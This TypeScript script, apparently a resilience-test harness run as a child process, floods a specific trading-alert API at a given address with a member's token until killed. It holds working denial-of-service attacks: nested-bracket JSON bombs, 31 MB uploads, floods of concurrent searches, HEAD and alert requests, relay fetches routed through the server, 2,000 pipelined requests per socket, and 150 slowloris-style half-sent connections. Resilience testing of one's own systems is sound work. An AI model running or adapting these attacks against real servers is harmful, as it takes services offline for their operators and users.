/** Attacks the server at an address, with a member's token, until it is killed. */
import { Agent, request } from 'node:http';
import { connect, type Socket } from 'node:net';
import { setTimeout as pause } from 'node:timers/promises';

const [, , address = '', token = '', file = ''] = process.argv;
const { hostname, port } = new URL(address);
const SEARCHES_AT_ONCE = 200;
const SILENT_CONNECTIONS = 150;
const DOWNLOADS_AT_ONCE = 20;
const PAUSE_MS = 50;
const HEADS_AT_ONCE = 300;
const LISTS_AT_ONCE = 100;
const CANDLES_AT_ONCE = 100;
const RULE_LISTS_AT_ONCE = 400;
const SUMMARIES_AT_ONCE = 8;

const agent = new Agent();
const headers = { authorization: `Bearer ${token}`, 'content-type': 'application/json' };

/** Ends with the answer's text, or with a refusal of the connection. */
function ask(path: string, method = 'GET', body?: Buffer): Promise<string> {
  return new Promise((done) => {
    request({ hostname, port, path: `/v1${path}`, method, agent, headers }, (answer) => {
      let start = '';
      answer
        .on('data', (chunk: Buffer) => (start ||= chunk.toString('latin1', 0, 200)))
        .once('close', () => done(start));
    })
      .on('error', () => done(''))
      .end(body);
  });
}

function many(count: number, path: string | (() => string), method?: string, body?: Buffer): Promise<unknown> {
  const pathOf = typeof path === 'string' ? () => path : path;
  return Promise.all(Array.from({ length: count }, () => ask(pathOf(), method, body)));
}

function longList(): string {
  return `/relay?u=${encodeURIComponent(`https://api.binance.com/api/v3/exchangeInfo?long=${turn++}`)}`;
}

function fewCandles(): string {
  const to = Math.floor(Date.now() / 60_000 - (turn++ % 1000)) * 60_000;
  return `/avg/candles?s=BTCUSDT&tf=1m&from=${to - 180_000}&to=${to}`;
}

function write(text: string, body = Buffer.alloc(0)): Socket {
  const socket = connect(Number(port), hostname).on('error', () => {});
  socket.write(text);
  socket.write(body);
  return socket;
}

const brackets = Buffer.alloc(5.8e6, '[');
const parts = Buffer.alloc(31e6, '[]  ,');
const copy = 'A'.repeat(31e6);
const rules = Array.from({ length: 120 }, (_, place) => {
  return { id: `r${place}`, type: 'price', sym: 'BTCUSDT', cond: 'above', value: 1e6 + place, repeat: 'each' };
});
const ruleList = Buffer.from(JSON.stringify({ rules }));
let revision = 0;
/** So that no answer serves for two questions. */
let turn = 0;

const attacks = [
  () => ask('/support/tickets', 'POST', brackets),
  () => ask('/sync/backup', 'PUT', parts),
  async () => {
    const answer = await ask('/sync/backup', 'PUT', Buffer.from(`{"data":"${copy}","baseRev":${revision}}`));
    revision = Number(/"rev":(\d+)/.exec(answer)?.[1] ?? revision);
  },
  () => many(DOWNLOADS_AT_ONCE, '/sync/backup'),
  () => many(SEARCHES_AT_ONCE, '/voice/community?about=NOSUCH,Nosuchcoin'),
  () => many(SUMMARIES_AT_ONCE, () => `/liq/summary?h=2160&min=${1 + (turn++ % 1000)}`),
  () => many(HEADS_AT_ONCE, file, 'HEAD'),
  () => many(LISTS_AT_ONCE, longList),
  () => many(CANDLES_AT_ONCE, fewCandles),
  () => many(RULE_LISTS_AT_ONCE, '/alerts', 'PUT', ruleList),
  async () => write('GET /v1/health HTTP/1.1\r\nHost: x\r\n\r\n'.repeat(2000)),
];

/** All but the end of a body, and then nothing more. */
const unfinished = `POST /v1/support/tickets HTTP/1.1\r\nHost: x\r\nContent-Type: application/json\r\nContent-Length: ${brackets.length + 1}\r\n\r\n`;
const silent = Array.from({ length: SILENT_CONNECTIONS }, () => write(unfinished, brackets));
process.on('disconnect', () => silent.forEach((socket) => socket.destroy()));
process.send?.('ready');

await Promise.all(
  attacks.map(async (attack, place) => {
    // A thousand connections in one moment take their time, whatever they ask.
    await pause(300 * place);
    for (;;) {
      await attack();
      await pause(PAUSE_MS);
    }
  }),
);
